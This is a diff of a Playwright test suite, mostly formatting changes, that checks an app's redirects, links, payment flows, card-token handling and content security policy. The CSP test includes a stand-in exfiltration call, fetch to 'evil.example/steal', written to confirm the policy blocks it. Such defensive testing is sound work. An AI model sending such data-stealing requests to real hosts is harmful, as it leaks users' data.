@@ -78,7 +78,7 @@ const report = (o: Outcome) => {
   expect(o.row.notes, 'every address held').toEqual([])
 }
 
-test('the back end\'s redirect routes stay inside the app', async ({ page, context }) => {
+test("the back end's redirect routes stay inside the app", async ({ page, context }) => {
   test.setTimeout(120_000)
   const outside = await outsideWorld(context)
   await installTrap(page)
@@ -163,7 +163,12 @@ test('links in server markup on the web site open outside sites in a new tab and
       cell(row, href, !opened && hashPath(page) === '/help/category/index', `page ${page.url()}`)
     } else {
       const kept = (await link.getAttribute('href')) ?? ''
-      cell(row, href, !opened && (await trapped(page)).length === 0 && new URL(page.url()).origin === WEB_BASE && !/script:|^data:/i.test(kept.trim()), `href ${kept}, page ${page.url()}`)
+      cell(
+        row,
+        href,
+        !opened && (await trapped(page)).length === 0 && new URL(page.url()).origin === WEB_BASE && !/script:|^data:/i.test(kept.trim()),
+        `href ${kept}, page ${page.url()}`,
+      )
     }
     await opened?.close()
     if (hashPath(page) !== '/company/company/index') {
@@ -216,7 +221,8 @@ test('links in server markup in the phone app open in the in-app browser, with t
     const url = log[0]?.url ?? ''
     const onPage = new URL(page.url()).origin === PAGES && hashPath(page) === '/company/company/index'
     if (withSession.includes(href)) cell(row, href, log.length === 1 && url === `${href}&session_id=${await session()}` && onPage, `opened ${url}`)
-    else if (opening.includes(href)) cell(row, href, log.length === 1 && url.startsWith(href.replace(/\/$/, '')) && !url.includes('session_id') && onPage, `opened ${url}`)
+    else if (opening.includes(href))
+      cell(row, href, log.length === 1 && url.startsWith(href.replace(/\/$/, '')) && !url.includes('session_id') && onPage, `opened ${url}`)
     else cell(row, href, log.length === 0 && onPage && (await trapped(page)).length === 0, `opened ${url}, page ${page.url()}`)
   }
   report({ row })
@@ -231,12 +237,12 @@ test('the chat tab of the phone app opens the chat page without the session', as
   await loadShell(page)
   await page.locator('[data-tab=customService]').click()
   await expect.poll(async () => (await inAppBrowserOpened(page)).length).toBe(1)
-  const [opened] = (await inAppBrowserOpened(page))
+  const [opened] = await inAppBrowserOpened(page)
   cell(row, 'chat page', !opened.url.includes('session_id') && hashPath(page) === '/home/home/index', `opened ${opened.url}`)
   report({ row })
 })
 
-test('the phone app\'s index page runs under its content security policy, which lets nothing else in', async ({ page, context }) => {
+test("the phone app's index page runs under its content security policy, which lets nothing else in", async ({ page, context }) => {
   // The shell's pages carry the policy that prepare.mjs wrote from the build's two settings.
   const policy = contentSecurityPolicy({ VITE_APP_BASE: APP_BASE, VITE_WEB_BASE: WEB_BASE, VITE_ANALYTICS_HOST: `${APP_BASE}/outside/analytics/` })
   // Only the listed origins, the app's own files and local data addresses.
@@ -261,13 +267,25 @@ test('the phone app\'s index page runs under its content security policy, which 
   // Requests now go to the app back end; pictures, search suggestions and the host list work.
   await page.locator('[data-tab=host]').click()
   await expect(page.locator('[data-test=host-card]').first()).toBeVisible()
-  await expect.poll(() => page.locator('[data-test=host-card] img').first().evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBeGreaterThan(0)
+  await expect
+    .poll(() =>
+      page
+        .locator('[data-test=host-card] img')
+        .first()
+        .evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth),
+    )
+    .toBeGreaterThan(0)
   await page.locator('[data-test=autocomplete-input]').pressSequentially('Bosto')
   await expect(page.locator('[data-test=autocomplete-row]').first()).toBeVisible()
   expect(await violations()).toEqual([])
   expect(await page.evaluate(() => [...document.fonts].every((f) => f.status !== 'error'))).toBe(true)
   // Anything else is refused.
-  const reached = await page.evaluate(() => fetch('https://evil.example/steal').then(() => true, () => false))
+  const reached = await page.evaluate(() =>
+    fetch('https://evil.example/steal').then(
+      () => true,
+      () => false,
+    ),
+  )
   expect(reached).toBe(false)
   expect((await violations()).some((v) => v.startsWith('connect-src') && v.includes('evil.example'))).toBe(true)
   report({ row: { name: ROWS[5], cells: { 'the app under it': 'held', 'an outside request': 'held' }, notes: [] } })
@@ -292,7 +310,10 @@ async function told(page: Page): Promise<boolean> {
   const said = await expect
     .poll(async () => (await messagesShown(page)).length, { timeout: 3_000 })
     .toBeGreaterThan(0)
-    .then(() => true, () => false)
+    .then(
+      () => true,
+      () => false,
+    )
   await clearMessages(page)
   return said
 }
@@ -326,10 +347,12 @@ test('payments on the web site replace the app only with an allowed provider pag
     // Refused with a word to the user; the chooser stays for another try. The one toast is used
     // again for the same words, so each refusal waits for the last one to go.
     const toast = page.locator('.van-toast:visible')
-    const said = await expect(toast).toBeVisible({ timeout: 3_000 }).then(
-      () => true,
-      () => false,
-    )
+    const said = await expect(toast)
+      .toBeVisible({ timeout: 3_000 })
+      .then(
+        () => true,
+        () => false,
+      )
     await expect(toast).toHaveCount(0, { timeout: 5_000 })
     const held = said && hashPath(page) === '/service/service/index' && outside.length === 0 && (await trapped(page)).length === 0
     cell(row, `PayPal ${target}`, held, `told ${said}, ended on ${page.url()}, outside ${outside.join(' ')}`)
@@ -338,7 +361,10 @@ test('payments on the web site replace the app only with an allowed provider pag
   report({ row })
 })
 
-test('payments in the phone app open the provider page in the in-app browser, with the session only for the app back end', async ({ page, context }) => {
+test('payments in the phone app open the provider page in the in-app browser, with the session only for the app back end', async ({
+  page,
+  context,
+}) => {
   test.setTimeout(150_000)
   await outsideWorld(context)
   await installTrap(page)
@@ -406,7 +432,10 @@ test('the card checkout hands its token only to a back-end route', async ({ page
     const opened = await page
       .locator('#quavi-checkout')
       .waitFor({ timeout: 1_500 })
-      .then(() => true, () => false)
+      .then(
+        () => true,
+        () => false,
+      )
     if (opened) {
       // A path that only looks odd is still one of the back end's own: the token goes nowhere else.
       await page.locator('[data-test=checkout-number]').fill('4242 4242 4242 4242')
@@ -420,7 +449,12 @@ test('the card checkout hands its token only to a back-end route', async ({ page
       continue
     }
     const said = await told(page)
-    cell(row, target, target !== ownRoute && said && charges.length === 0 && outside.length === 0 && (await trapped(page)).length === 0, `told ${said}, charges ${charges.join(' ')}, outside ${outside.join(' ')}`)
+    cell(
+      row,
+      target,
+      target !== ownRoute && said && charges.length === 0 && outside.length === 0 && (await trapped(page)).length === 0,
+      `told ${said}, charges ${charges.join(' ')}, outside ${outside.join(' ')}`,
+    )
   }
   report({ row })
 })
